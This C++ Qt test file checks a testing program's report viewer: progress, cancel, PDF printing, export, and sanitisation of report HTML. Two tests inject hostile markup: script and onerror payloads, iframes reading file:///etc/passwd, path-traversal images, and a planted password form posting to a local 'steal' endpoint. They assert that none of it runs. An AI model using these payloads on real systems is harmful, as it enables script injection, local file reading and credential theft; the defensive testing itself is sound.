#include "console/reports/ReportMakerFrm.h"
#include "console/reports/tests/ReportsFixture.h"

#include "desktop/Dialogs.h"
#include "tests/support/SmallDisk.h"
#include "desktop/testing/OffscreenEnvironment.h"
#include "desktop/testing/WindowPng.h"
#include "platform/FileNames.h"

#include <QImage>
#include <QLabel>
#include <QPointer>
#include <QPrinter>
#include <QProgressBar>
#include <QPushButton>
#include <QTimer>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <chrono>
#include <cstdlib>
#include <cstdio>
#include <memory>
#include <fstream>
#include <optional>
#include <thread>

namespace zelmora::console {

namespace fs = std::filesystem;

namespace {

// The report fixture outside GoogleTest, with a browser profile of its own; windows go first.
class Fixture : public testing::ReportsFixture {
public:
    // `owner` stands for the main window the reports are asked from.
    explicit Fixture(QWidget* owner = nullptr)
        : frm(std::make_unique<TReportMakerFrm>(module_, *settings_, owner, &profile))
    {
    }
    ~Fixture() override { frm.reset(); }
    void TestBody() override {}

    int ResultKey() const { return resultKey_; }
    void Fill(int count) { FillResults(count); }
    fs::path WorkFolder() const { return Work(); }
    fs::path StoreFolder() const { return Programs() / "cache"; }
    void ReplaceStyle(const std::string& text) { WriteStyle("default.xsl", text); }
    // Puts `html` at the start of every question text of the recorded result's report file.
    void AddToQuestions(const std::string& html)
    {
        const fs::path path = ReportFile();
        std::string text = ReadFileBytes(path);
        for (std::size_t at = text.find("<q-text"); at != std::string::npos; at = text.find("<q-text", at + 1))
            text.insert(text.find('>', at) + 1, html);
        std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
    }

    QWebEngineProfile profile;
    std::unique_ptr<TReportMakerFrm> frm;
};

// Runs `user` once `window` shows, from inside whatever modal loop runs then, and closes the window
// after it if the user left it open and `close` asks so. The watch ends with the timer it returns.
QTimer* WhenVisible(QDialog& window, std::function<void()> user, bool close = true)
{
    auto* timer = new QTimer(&window);
    timer->setInterval(20);
    QObject::connect(timer, &QTimer::timeout, &window, [timer, &window, user, close] {
        if (!window.isVisible())
            return;
        timer->stop();
        timer->deleteLater();
        user();
        if (close && window.isVisible())
            window.reject();
    });
    timer->start();
    return timer;
}

// What a script of the program finds in the page: the page's own scripts may be off.
QVariant Evaluate(TRepViewDlg& viewer, const QString& script)
{
    std::optional<QVariant> answer;
    viewer.Browser().page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
                                           [&](const QVariant& value) { answer = value; });
    EXPECT_TRUE(QTest::qWaitFor([&] { return answer.has_value(); }, 60000)) << "the page never answered";
    return answer.value_or(QVariant());
}

QImage Flag()
{
    QImage flag(90, 60, QImage::Format_RGB32);
    flag.fill(Qt::white);
    for (int y = 20; y < 60; ++y)
        for (int x = 0; x < 90; ++x)
            flag.setPixel(x, y, y < 40 ? qRgb(0, 57, 166) : qRgb(213, 43, 30));
    return flag;
}

QString PageText(TRepViewDlg& viewer)
{
    QString text;
    bool answered = false;
    viewer.Browser().page()->toPlainText([&](const QString& value) {
        text = value;
        answered = true;
    });
    EXPECT_TRUE(QTest::qWaitFor([&] { return answered; }, 60000)) << "the view's text never came";
    return text;
}

// A view is blank for a moment after it loads; a picture of one colour is not painted yet. One that
// never settles is saved as it is: the picture is only looked at, never compared.
void Picture(TRepViewDlg& viewer, const QString& name)
{
    QImage last;
    static_cast<void>(QTest::qWaitFor(
        [&] {
            QTest::qWait(50);
            const QImage now = viewer.Browser().grab().toImage();
            const bool same = now == last && now.pixel(2, 2) != now.pixel(now.width() / 3, 60);
            last = now;
            return same;
        },
        5000));
    desktop::testing::SaveWindowPng(viewer, name);
}

std::size_t PageFilesIn(const fs::path& folder)
{
    std::size_t count = 0;
    for (const auto& entry : fs::directory_iterator(folder))
        count += entry.path().filename().string().rfind("zelmora-report-", 0) == 0 ? 1 : 0;
    return count;
}

// What a command prints on its standard output.
std::string Output(const std::string& command)
{
    std::string text;
    std::unique_ptr<FILE, int (*)(FILE*)> pipe(popen(command.c_str(), "r"), pclose);
    if (!pipe)
        return text;
    char buffer[4096];
    for (std::size_t read; (read = fread(buffer, 1, sizeof buffer, pipe.get())) > 0;)
        text.append(buffer, read);
    return text;
}

bool PngOfPdf(const fs::path& pdf, const std::string& name)
{
    const fs::path shots = fs::path(ZELMORA_REPORT_SHOTS_DIR);
    fs::create_directories(shots);
    const std::string command = "pdftoppm -png -r 50 -f 1 -l 1 '" + pdf.string() + "' '" + (shots / name).string() + "'";
    return std::system(command.c_str()) == 0;
}

}  // namespace

class ReportWindowTest : public QObject {
    Q_OBJECT

private slots:
    // The report pages go to the temporary folder: one of this program's own, as other test
    // programs running beside it write and remove pages of theirs in the system's.
    void initTestCase()
    {
        const fs::path own = temporary_.Path() / "tmp";
        fs::create_directories(own);
        ::setenv("TMPDIR", own.c_str(), 1);
        QCOMPARE(fs::temp_directory_path(), own);
        // Mounted before the browser views start their threads, after which no mount may be made.
        fullDiskRefused_ = fullDisk_.Mount(temporary_.Path() / "full", "64k");
        if (fullDiskRefused_.empty())
            fullDisk_.Fill();
    }
    void init() { desktop::TDialogs::Instance().ClearRecord(); }

    // Ten thousand results: the progress window, then the table shown, printed and exported.
    void TheTableOfTenThousandResultsIsShownPrintedAndExported()
    {
        Fixture f;
        f.Fill(10000);
        TReportMakerFrm& frm = *f.frm;
        TRepViewDlg& viewer = frm.Viewer();
        // The worker waits halfway through the rows until the window's picture is taken.
        std::atomic<bool> pictured{false};
        frm.Steps().OnStep = [&] {
            for (int i = 0; i < 1000 && frm.Steps().Position == 5000 && !pictured; ++i)
                std::this_thread::sleep_for(std::chrono::milliseconds(10));
        };
        WhenVisible(frm, [&] {
            QTRY_COMPARE(frm.ProgressBar1->value(), 5000);
            QCOMPARE(frm.ProgressBar1->maximum(), 20000);
            QCOMPARE(frm.Label1->text(), QString("Подготовка данных..."));
            QCOMPARE(frm.CancelBtn->text(), QString("Отмена"));
            desktop::testing::SaveWindowPng(frm, "ReportMakerFrm");
            pictured = true;
        }, false);
        const fs::path pdf = f.WorkFolder() / "table.pdf";
        std::optional<fs::path> page;
        WhenVisible(viewer, [&] {
            // Ten thousand rows load in a few seconds alone, in nearly a minute beside other test programs.
            QTRY_VERIFY_WITH_TIMEOUT(viewer.PageLoaded(), 180000);
            QCOMPARE(viewer.windowTitle(), QString("Таблица результатов"));
            page = viewer.PageFile();
            const QString text = PageText(viewer);
            QVERIFY2(text.contains(QString::fromUtf8("Дата/Время\tПользователь\tГруппа\tТест\tПройдено вопросов\t"
                                                     "Пройдено секций\tЗатрачено времени\tНабрано баллов\tОценка")),
                     qPrintable(text.left(500)));
            QCOMPARE(text.count(QString::fromUtf8("\tАндреева Анна Отчество anna\tпо умолчанию\tСтолицы\t2 из 2\t1 из 1\t")),
                     10000);
            Picture(viewer, "RepViewDlg-table");

            bool printed = false;
            QObject::connect(&viewer, &TRepViewDlg::PdfPrinted, &viewer, [&](bool ok) { printed = ok; });
            viewer.PrintToPdf(QString::fromStdString(pdf.string()));
            // Ten thousand rows take about a minute to print when other test programs share the processors.
            QTRY_VERIFY_WITH_TIMEOUT(printed, 180000);

            for (const char* name : {"table.csv", "table.rtf"}) {
                desktop::TDialogs::Instance().SetNextFileName(QString::fromStdString((f.WorkFolder() / name).string()));
                viewer.ExportActn->trigger();
            }
            QCOMPARE(desktop::TDialogs::Instance().LastFileRequest()->caption, QString("Сохранить как..."));
            viewer.reject();
        });
        frm.MakeResultsTable(true);
        QVERIFY(!frm.isVisible());
        QVERIFY(page && !fs::exists(*page));
        QVERIFY(!viewer.PageFile());
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().isEmpty());

        QVERIFY(PngOfPdf(pdf, "table-pdf"));
        std::ifstream csv(f.WorkFolder() / "table.csv", std::ios::binary);
        std::string first;
        std::getline(csv, first);
        QCOMPARE(first, std::string("\xEF\xBB\xBF\"Дата/Время\";\"Пользователь\";\"Группа\";\"Тест\";\"Пройдено вопросов\";"
                                    "\"Пройдено секций\";\"Затрачено времени\";\"Набрано баллов\";\"Оценка\"\r"));
        std::ifstream rtf(f.WorkFolder() / "table.rtf", std::ios::binary);
        std::getline(rtf, first);
        QVERIFY(first.rfind("{\\rtf1", 0) == 0);
    }

    // A cancel by the button or by Esc, while the rows are read or while the table is drawn.
    void ACancelShowsNoTableAndLeavesNoPage_data()
    {
        QTest::addColumn<int>("stage");
        QTest::addColumn<int>("position");
        QTest::addColumn<bool>("escape");
        QTest::newRow("reading, button") << 0 << 300 << false;
        QTest::newRow("reading, Esc") << 0 << 10 << true;
        QTest::newRow("drawing, button") << 1 << 1500 << false;
        QTest::newRow("drawing, Esc") << 1 << 1999 << true;
    }
    void ACancelShowsNoTableAndLeavesNoPage()
    {
        QFETCH(int, stage);
        QFETCH(int, position);
        QFETCH(bool, escape);
        Fixture f;
        f.Fill(1000);
        TReportMakerFrm& frm = *f.frm;
        const std::size_t pagesBefore = PageFilesIn(fs::temp_directory_path());
        frm.Steps().OnStep = [&] {
            for (int i = 0; i < 1000 && frm.Steps().Stage == stage && frm.Steps().Position == position &&
                            !frm.Steps().Cancelled;
                 ++i)
                std::this_thread::sleep_for(std::chrono::milliseconds(10));
        };
        bool cancelled = false;
        WhenVisible(frm, [&] {
            QTRY_VERIFY(frm.Steps().Stage == stage && frm.Steps().Position == position);
            if (escape)
                QTest::keyClick(frm.CancelBtn, Qt::Key_Escape);
            else
                QTest::mouseClick(frm.CancelBtn, Qt::LeftButton);
            cancelled = frm.Steps().Cancelled;
            QTRY_VERIFY(!frm.isVisible());
        });
        bool viewerShown = false;
        QPointer<QTimer> watch(WhenVisible(frm.Viewer(), [&] { viewerShown = true; }));
        frm.MakeResultsTable(true);
        QVERIFY(cancelled);
        QVERIFY(!frm.isVisible());
        QCOMPARE(frm.Steps().Position.load(), position);
        QVERIFY(!viewerShown);
        QVERIFY(!frm.Viewer().Report());
        QCOMPARE(PageFilesIn(fs::temp_directory_path()), pagesBefore);
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().isEmpty());

        // The window is ready for the next table.
        delete watch.data();
        frm.Steps().OnStep = nullptr;
        WhenVisible(frm.Viewer(), [&] {
            QTRY_VERIFY_WITH_TIMEOUT(frm.Viewer().PageLoaded(), 180000);
            viewerShown = true;
        });
        frm.MakeResultsTable(true);
        QVERIFY(viewerShown);
    }

    // Each report opens over the main window, closes on Esc pressed in its page, and goes to a
    // printer as a PDF of A4 pages with the text in it (the table across the sheet), not as one
    // picture of the screen.
    void AReportOpensOverTheMainWindowClosesOnEscAndPrintsAsPdf_data()
    {
        QTest::addColumn<bool>("protocol");
        QTest::newRow("results table") << false;
        QTest::newRow("protocol") << true;
    }
    void AReportOpensOverTheMainWindowClosesOnEscAndPrintsAsPdf()
    {
        QFETCH(bool, protocol);
        QWidget main;
        main.setWindowTitle("Wardenry");
        main.setGeometry(420, 260, 900, 600);
        main.show();
        QVERIFY(QTest::qWaitForWindowExposed(&main));
        Fixture f(&main);
        TRepViewDlg& viewer = f.frm->Viewer();
        std::optional<QString> queue;
        QString printerName;
        QByteArray sent;
        int copies = 0;
        viewer.SetPrintQueue([&](const QString& printer, const QByteArray& pdf, const QString&, int count) {
            queue = printer;
            sent = pdf;
            copies = count;
        });
        bool shown = false;
        WhenVisible(viewer, [&] {
            shown = true;
            // Ten thousand rows load in a few seconds alone, in nearly a minute beside other test programs.
            QTRY_VERIFY_WITH_TIMEOUT(viewer.PageLoaded(), 180000);
            const QPoint offset = viewer.frameGeometry().center() - main.frameGeometry().center();
            QVERIFY2(offset.manhattanLength() < 10, qPrintable(QString("%1,%2").arg(offset.x()).arg(offset.y())));
            QPrinter printer(QPrinter::HighResolution);
            // Without a print service here Qt keeps no printer of that name; the name it keeps goes on.
            printer.setPrinterName("Кабинет 12");
            printerName = printer.printerName();
            printer.setCopyCount(2);
            viewer.PreparePrinter(printer);
            viewer.PrintOn(printer);
            QWidget* page = viewer.Browser().focusProxy() ? viewer.Browser().focusProxy() : &viewer.Browser();
            page->setFocus();
            QTest::keyClick(page, Qt::Key_Escape);
            QTRY_VERIFY(!viewer.isVisible());
        }, false);
        if (protocol)
            f.frm->MakeProtocol(f.ResultKey());
        else
            f.frm->MakeResultsTable(false);
        QVERIFY(shown);
        QVERIFY(!viewer.isVisible());
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().isEmpty());

        QVERIFY2(queue.has_value(), "the printer's queue got nothing");
        QCOMPARE(*queue, printerName);
        QCOMPARE(copies, 2);
        QVERIFY(sent.startsWith("%PDF"));
        const fs::path pdf = f.WorkFolder() / "printed.pdf";
        fs::create_directories(pdf.parent_path());
        std::ofstream(pdf, std::ios::binary).write(sent.constData(), sent.size());
        const std::string info = Output("pdfinfo '" + pdf.string() + "'");
        // "Page size:       841.92 x 594.96 pts (A4)": the table across the sheet, the protocol upright.
        const std::size_t size = info.find("Page size:");
        QVERIFY2(size != std::string::npos && info.find("(A4)", size) != std::string::npos, info.c_str());
        double width = 0, height = 0;
        QVERIFY(std::sscanf(info.c_str() + size, "Page size: %lf x %lf", &width, &height) == 2);
        QVERIFY2(protocol ? width < height : width > height, info.c_str());
        const std::string text = Output("pdftotext -enc UTF-8 '" + pdf.string() + "' -");
        QVERIFY2(text.find("Андреева") != std::string::npos, text.c_str());
        QVERIFY(PngOfPdf(pdf, protocol ? "printed-protocol" : "printed-table"));
    }

    void TheProtocolShowsTheGivenAndTheRightValues()
    {
        Fixture f;
        // The question's picture, in the test's storage folder where the protocol looks for it.
        QVERIFY(Flag().save(QString::fromStdString((f.StoreFolder() / "capitals" / "флаг 1.gif").string()), "PNG"));
        TRepViewDlg& viewer = f.frm->Viewer();
        WhenVisible(viewer, [&] {
            // Ten thousand rows load in a few seconds alone, in nearly a minute beside other test programs.
            QTRY_VERIFY_WITH_TIMEOUT(viewer.PageLoaded(), 180000);
            QCOMPARE(viewer.windowTitle(), QString("Протокол тестирования"));
            QCOMPARE(viewer.ReportKind(), TReportKind::Protocol);
            const QString text = PageText(viewer);
            for (const char* line : {"Пользователь:\tАндреева Анна Отчество anna", "Вопрос 1 — верно",
                                     "Ответ\tОтвет пользователя\tПравильный ответ", "Москва\tвыбран\tверный",
                                     "Вопрос 2 — неверно", "Волга\tвыбран\t", "Нил\t\tверный"})
                QVERIFY2(text.contains(QString::fromUtf8(line)), qPrintable(text));
            // The picture loaded: its width is the file's.
            QCOMPARE(Evaluate(viewer, "document.images[0].complete ? document.images[0].naturalWidth : 0").toInt(), 90);
            Picture(viewer, "RepViewDlg-protocol");
            // An export to a full disk says so, naming the chosen file, and leaves no part of it.
            if (!fullDiskRefused_.empty()) {
                qInfo("no full disk for the export: %s", fullDiskRefused_.c_str());
            } else {
                const fs::path target = temporary_.Path() / "full" / "protocol.rtf";
                desktop::TDialogs::Instance().SetNextFileName(QString::fromStdString(target.string()));
                desktop::TDialogs::Instance().SetNextAnswer(QMessageBox::Ok);
                viewer.ExportActn->trigger();
                const QStringList asked = desktop::TDialogs::Instance().AskedMessages();
                const QString expected = QString::fromStdString(
                    "Протокол тестирования: Не удалось сохранить отчет в файл «" + target.string() +
                    "»: нет места на диске.\r\nОсвободите место на диске и повторите операцию.\r\n");
                QVERIFY2(!asked.isEmpty() && asked.back().startsWith(expected), qPrintable(asked.join("\n")));
                QVERIFY(!fs::exists(target));
                desktop::TDialogs::Instance().ClearRecord();
            }
            // The next report replaces the page file of this one.
            const fs::path first = *viewer.PageFile();
            viewer.LoadReport(f.frm->Maker().MakeProtocol(f.ResultKey()));
            QVERIFY(!fs::exists(first));
            QVERIFY(fs::exists(*viewer.PageFile()));
        });
        f.frm->MakeProtocol(f.ResultKey());
        QVERIFY(!viewer.PageFile());

        // A result that is gone: the message, and no viewer.
        desktop::TDialogs::Instance().SetNextAnswer(QMessageBox::Ok);
        f.frm->MakeProtocol(99999);
        QCOMPARE(desktop::TDialogs::Instance().AskedMessages().size(), 1);
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().front().contains("Этот результат удален"));
    }

    // A report file with scripts, frames and references to other files, under the installed style
    // sheet and under an administrator's own that copies the questions as they are: nothing of it
    // runs, and of the local files only the report's own picture loads.
    void AHostileReportRunsNothingAndLoadsNoOtherFile_data()
    {
        QTest::addColumn<bool>("ownStyle");
        QTest::newRow("installed style sheet") << false;
        QTest::newRow("a style that copies everything") << true;
    }
    void AHostileReportRunsNothingAndLoadsNoOtherFile()
    {
        QFETCH(bool, ownStyle);
        Fixture f;
        QVERIFY(Flag().save(QString::fromStdString((f.StoreFolder() / "capitals" / "флаг 1.gif").string()), "PNG"));
        const fs::path outside = f.WorkFolder();
        QVERIFY(Flag().save(QString::fromStdString((outside / "secret.png").string()), "PNG"));
        std::ofstream(outside / "evil.css") << "body { background-color: rgb(1, 2, 3) }";
        const std::string ran = "document.body.setAttribute('data-ran', ";
        const std::string outsideUrl = QUrl::fromLocalFile(QString::fromStdString(outside.string())).toString().toStdString();
        f.AddToQuestions("<SCRIPT>" + ran + "'script')</SCRIPT><Script>" + ran + "'script')</Script>"
                         "<img src=\"missing.gif\" onerror=\"" + ran + "'onerror')\"/>"
                         "<Iframe src=\"file:///etc/passwd\" onload=\"" + ran + "'frame')\"></Iframe>"
                         "<OBJECT data=\"file:///etc/passwd\"></OBJECT><EMBED src=\"file:///etc/hostname\"/>"
                         "<img id=\"secret\" src=\"" + outsideUrl + "/secret.png\"/>"
                         "<img id=\"climber\" src=\"../../../work/secret.png\"/>"
                         "<link rel=\"stylesheet\" href=\"" + outsideUrl + "/evil.css\"/>");
        if (ownStyle) {
            f.ReplaceStyle("<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                           "<xsl:output method=\"html\" encoding=\"UTF-8\"/><xsl:template match=\"/\">"
                           "<html><head><title>Свой</title></head><body><xsl:copy-of select=\"//q-text/node()\"/>"
                           "</body></html></xsl:template></xsl:stylesheet>");
        }
        TRepViewDlg& viewer = f.frm->Viewer();
        WhenVisible(viewer, [&] {
            // Ten thousand rows load in a few seconds alone, in nearly a minute beside other test programs.
            QTRY_VERIFY_WITH_TIMEOUT(viewer.PageLoaded(), 180000);
            QTRY_VERIFY(Evaluate(viewer, "Array.from(document.images).every((i) => i.complete)").toBool());
            QCOMPARE(Evaluate(viewer, "document.body.getAttribute('data-ran')"), QVariant());
            QVERIFY(Evaluate(viewer, "getComputedStyle(document.body).backgroundColor").toString() !=
                    QString("rgb(1, 2, 3)"));
            QCOMPARE(Evaluate(viewer, "document.getElementById('secret').naturalWidth").toInt(), 0);
            QCOMPARE(Evaluate(viewer, "document.getElementById('climber').naturalWidth").toInt(), 0);
            QCOMPARE(Evaluate(viewer, "Array.from(document.images).filter((i) => i.src.includes('capitals/%D1%84'))"
                                      ".map((i) => i.naturalWidth).join()")
                         .toString(),
                     QString("90"));
            if (!ownStyle) {
                QCOMPARE(Evaluate(viewer, "document.querySelectorAll('script, iframe, object, embed, [onerror]').length")
                             .toInt(),
                         0);
            }
        });
        f.frm->MakeProtocol(f.ResultKey());
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().isEmpty());
    }

    // A report file whose question text plants a password form, with what would act on the page
    // around it: the protocol shows its text, tables and pictures, and nothing of the form.
    void APlantedPasswordFormIsNoPartOfTheProtocol()
    {
        Fixture f;
        QVERIFY(Flag().save(QString::fromStdString((f.StoreFolder() / "capitals" / "флаг 1.gif").string()), "PNG"));
        f.AddToQuestions("<FORM action=\"http://127.0.0.1:9/steal\" method=\"post\"><label>Пароль учителя: "
                         "<input type=\"password\" name=\"p\"/></label><Button type=\"submit\">Войти</Button>"
                         "<select name=\"s\"><option>выбор</option></select><textarea>поле</textarea></FORM>"
                         "<meta http-equiv=\"refresh\" content=\"0;url=about:blank\"/><base href=\"http://127.0.0.1:9/\"/>"
                         "<frameset><frame src=\"about:blank\"/></frameset>"
                         "<a href=\"http://127.0.0.1:9/\">ссылка</a>"
                         "<p class=\"planted\"><B>Жирный</B> <i>курсив</i></p>"
                         "<TABLE border=\"1\" formaction=\"x\"><tr><td align=\"center\">ячейка</td></tr></TABLE>");
        TRepViewDlg& viewer = f.frm->Viewer();
        WhenVisible(viewer, [&] {
            // Ten thousand rows load in a few seconds alone, in nearly a minute beside other test programs.
            QTRY_VERIFY_WITH_TIMEOUT(viewer.PageLoaded(), 180000);
            QTRY_VERIFY(Evaluate(viewer, "Array.from(document.images).every((i) => i.complete)").toBool());
            QCOMPARE(Evaluate(viewer, "document.querySelectorAll('form, input, button, select, textarea, label, a, "
                                      "frame, frameset, iframe, object, embed, link').length")
                         .toInt(),
                     0);
            QCOMPARE(Evaluate(viewer, "document.querySelectorAll('meta[http-equiv=refresh], body meta, body base').length")
                         .toInt(),
                     0);
            QVERIFY(Evaluate(viewer, "document.baseURI").toString().startsWith("file:///"));
            const int planted = Evaluate(viewer, "document.querySelectorAll('p.planted').length").toInt();
            QVERIFY(planted > 0);
            QCOMPARE(Evaluate(viewer, "document.querySelectorAll('p.planted > b, p.planted > i, "
                                      "table[border] td[align=center]').length")
                         .toInt(),
                     3 * planted);
            const QString text = PageText(viewer);
            for (const char* shown : {"Жирный курсив", "ячейка", "ссылка"})
                QVERIFY2(text.contains(QString::fromUtf8(shown)), qPrintable(text));
            for (const char* hidden : {"Пароль учителя", "Войти", "выбор", "поле"})
                QVERIFY2(!text.contains(QString::fromUtf8(hidden)), qPrintable(text));
            QCOMPARE(Evaluate(viewer, "document.images[0].complete ? document.images[0].naturalWidth : 0").toInt(), 90);
            Picture(viewer, "RepViewDlg-planted-form");
        });
        f.frm->MakeProtocol(f.ResultKey());
        QVERIFY(desktop::TDialogs::Instance().AskedMessages().isEmpty());
    }

private:
    zelmora::testing::TempFolder temporary_;
    zelmora::testing::SmallDisk fullDisk_;
    std::string fullDiskRefused_;
};

}  // namespace zelmora::console

ZELMORA_QT_TEST_MAIN(zelmora::console::ReportWindowTest)
#include "ReportWindowTest.moc"
